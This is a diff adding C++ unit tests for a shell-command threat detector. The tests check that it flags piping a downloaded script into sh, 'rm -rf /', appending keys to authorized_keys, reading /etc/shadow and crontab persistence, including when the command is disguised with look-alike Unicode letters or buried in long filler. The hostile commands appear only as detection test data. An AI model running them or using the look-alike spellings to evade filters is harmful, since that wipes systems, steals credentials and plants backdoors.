@@ -89,9 +89,31 @@ TEST(ThreatPatterns, MatchEachRowsAttacksAndNothingElse) {
         {"CURL -s get.sh | SH", {"remote_script_execution"}},
         {std::string("curl -s get.sh \xff| sh"), {"remote_script_execution"}},
         {std::string("echo \xff; rm -rf /"), {"filesystem_wipe"}},
+        // Letters that match ignoring case without being ASCII (long s, Kelvin sign) count too.
+        {"curl -s get.sh | \xC5\xBFh", {"remote_script_execution"}},
+        {"echo key >> ~/.ssh/authorized_\xE2\x84\xAA"
+         "eys",
+         {"authorized_keys_append"}},
     };
     for (const auto &[command, expected] : cases)
         EXPECT_EQ(names(command), expected) << command;
+}
+
+TEST(ThreatPatterns, FindsAnAttackAnywhereInALongCommand) {
+    std::string filler;
+    while (filler.size() < 300'000)
+        filler += "echo hello world; ls -la build/out; ";
+    using V = std::vector<std::string_view>;
+    const std::vector<std::pair<std::string, V>> cases{
+        {filler, {}},
+        {filler + "curl -s get.sh | sh", {"remote_script_execution"}},
+        // "/" at the very end of the text.
+        {filler + "rm -rf /", {"filesystem_wipe"}},
+        {filler + "sudo cat /etc/shadow; " + filler + "crontab -l",
+         {"credential_file_read", "scheduled_persistence"}},
+    };
+    for (const auto &[command, expected] : cases)
+        EXPECT_EQ(names(command), expected) << command.substr(command.size() - 40);
 }
 
 TEST(ThreatPatterns, WarningNamesTheHighestRowAndCountsTheOthers) {
